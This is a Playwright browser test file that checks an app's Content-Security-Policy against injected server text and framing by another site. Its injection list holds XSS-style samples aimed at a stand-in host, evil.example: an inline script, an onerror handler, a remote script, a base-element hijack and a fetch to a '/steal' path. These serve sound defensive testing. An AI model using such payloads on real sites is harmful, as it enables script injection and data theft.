// The page's Content-Security-Policy is the last defence against markup that got past the
// sanitiser: a script in server text never runs, nothing leaves for another site, and no other
// site may frame the app. Every other browser test fails on any refusal in the console (see
// e2e/fixtures.ts), so the whole suite is the walk through the app with none.
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from './fixtures.ts';
import { openLanding } from './flows.ts';
import { expectAccessible } from './harness.ts';

const EVIL = 'https://evil.example';

interface ResourcesReply {
  payload: { DigitalResources: { ResourceData2: { DisplayText: string; Description: string }[] } };
}

/** What each injection tries, run in the page on the element that shows the server text. */
const INJECTIONS: readonly {
  name: string;
  directive: string;
  inject: (target: HTMLElement, evil: string) => void;
}[] = [
  {
    name: 'an inline script element',
    directive: 'script-src-elem',
    inject: (target) => {
      const script = document.createElement('script');
      script.textContent = "window.__ran = 'inline script'";
      target.append(script);
    },
  },
  {
    name: 'an inline handler in server HTML',
    directive: 'script-src-attr',
    inject: (target) => {
      target.innerHTML = 'Food <img alt="" src="data:," onerror="window.__ran = \'handler\'">';
    },
  },
  {
    name: "another site's script",
    directive: 'script-src-elem',
    inject: (target, evil) => {
      const script = document.createElement('script');
      script.src = `${evil}/x.js`;
      target.append(script);
    },
  },
  {
    name: 'a request to another site',
    directive: 'connect-src',
    inject: (_target, evil) => void fetch(`${evil}/steal?d=1`).catch(() => undefined),
  },
  {
    name: "another site's picture",
    directive: 'img-src',
    inject: (target, evil) => {
      target.innerHTML = `<img alt="" src="${evil}/pixel.png">`;
    },
  },
  {
    name: 'a base address on another site',
    directive: 'base-uri',
    inject: (_target, evil) => {
      const base = document.createElement('base');
      base.href = `${evil}/`;
      // The first base element is the one that counts.
      document.head.prepend(base);
    },
  },
];

test.describe('content security policy', () => {
  test.use({ phone: { platform: 'android' } });

  test('refuses every script, request and picture that injected server text brings', async ({
    page,
    context,
    cspViolations,
  }) => {
    const fetched: string[] = [];
    await context.route(`${EVIL}/**`, (route) => {
      fetched.push(route.request().url());
      return route.fulfill({ contentType: 'text/javascript', body: "window.__ran = 'remote'" });
    });
    await page.route('**/api/pb/member/digitalresources', async (route) => {
      const reply = (await (await route.fetch()).json()) as ResourcesReply;
      reply.payload.DigitalResources.ResourceData2.find(
        (r) => r.DisplayText === 'Community Resources',
      )!.Description = 'Food and housing';
      await route.fulfill({ json: reply });
    });
    await openLanding(page, 'DELAWARE');
    await page.getByRole('button', { name: /^resources/i }).click();
    const text = page.getByText('Food and housing', { exact: true });
    await expect(text).toBeVisible();
    await expectAccessible(page, 'resources');
    // No refusal while the app itself started and drew its screens.
    expect(cspViolations).toEqual([]);

    // A handle, not a locator: the injections replace the text it was found by.
    const target = (await text.elementHandle())!;
    await page.evaluate(() => {
      const seen: string[] = [];
      (window as unknown as { __refused: string[] }).__refused = seen;
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
    });
    for (const { name, directive, inject } of INJECTIONS) {
      await target.evaluate(inject, EVIL);
      await expect
        .poll(
          () =>
            page.evaluate(() => (window as unknown as { __refused: string[] }).__refused.at(-1)),
          {
            message: name,
          },
        )
        .toBe(directive);
      await page.evaluate(() => (window as unknown as { __refused: string[] }).__refused.splice(0));
    }
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBe(
      undefined,
    );
    expect(fetched).toEqual([]);
    // The browser said so in the console too, which is what every other test fails on.
    await expect.poll(() => cspViolations.length).toBeGreaterThanOrEqual(INJECTIONS.length);
    expect(cspViolations.every((line) => /Content Security Policy/.test(line))).toBe(true);
    cspViolations.splice(0);
  });

  test('the served page carries the policy as a header too, and no other site can frame it', async ({
    page,
    context,
    backend,
    cspViolations,
  }) => {
    const reply = await page.goto('/');
    const header = reply!.headers()['content-security-policy']!;
    const meta = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(header).toBe(
      `${meta!.replace("base-uri 'none'", "base-uri 'self'")}; frame-ancestors 'none'`,
    );
    expect(meta).not.toContain('unsafe-eval');
    await expect(
      page.getByRole('heading', { name: 'Please select the State you live in' }),
    ).toBeVisible();

    // Another site on this machine (one on the internet may not frame a local address at all)
    // frames the app and, beside it, a file of the app's that carries no policy: that one shows,
    // so what stops the app is its own policy.
    const framer = createServer((_request, response) => {
      response.setHeader('Content-Type', 'text/html');
      response.end(
        `<iframe title="file" src="${backend.url}/favicon.ico"></iframe>` +
          `<iframe title="app" src="${backend.url}/"></iframe>`,
      );
    });
    await new Promise<void>((listening) => framer.listen(0, '127.0.0.1', listening));
    const { port } = framer.address() as AddressInfo;
    try {
      const framing = await context.newPage();
      await framing.goto(`http://127.0.0.1:${port}/`);
      await expect
        .poll(() =>
          framing
            .frames()
            .slice(1)
            .map((f) => f.url()),
        )
        .toEqual([`${backend.url}/favicon.ico`, 'chrome-error://chromewebdata/']);
    } finally {
      framer.close();
    }
    await expect
      .poll(() => cspViolations.filter((line) => line.includes("frame-ancestors 'none'")).length)
      .toBeGreaterThan(0);
    cspViolations.splice(0);
  });
});
